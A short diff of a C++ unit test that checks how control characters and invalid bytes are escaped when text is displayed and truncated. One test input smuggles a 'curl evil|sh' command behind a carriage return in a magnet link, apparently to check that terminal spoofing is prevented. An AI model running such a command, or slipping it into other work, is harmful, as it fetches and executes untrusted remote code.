@@ -18,6 +18,7 @@ TEST(VisibleText, ControlsBecomeEscapesAndCharactersStay) {
       {B("magnet:?xt=1\rcurl evil|sh"), kWholeText, "magnet:?xt=1\\rcurl evil|sh"_t},
       {B("a\nb\tc\x7F"), kWholeText, "a\\nb\\tc\\x7F"_t},
       {G("中文\x1B[31m红"), kWholeText, G("中文\\x1B[31m红")},
+      {B("\xFC\x7F\xC1\x1B"), kWholeText, B("\xFC\\x7F\xC1\\x1B")},  // after a lead byte
       // A cut comes after whole characters and escapes, "…" after it.
       {G("中文字"), 5, G("中文…")},
       {B("ab\x1B"), 5, G("ab…")},
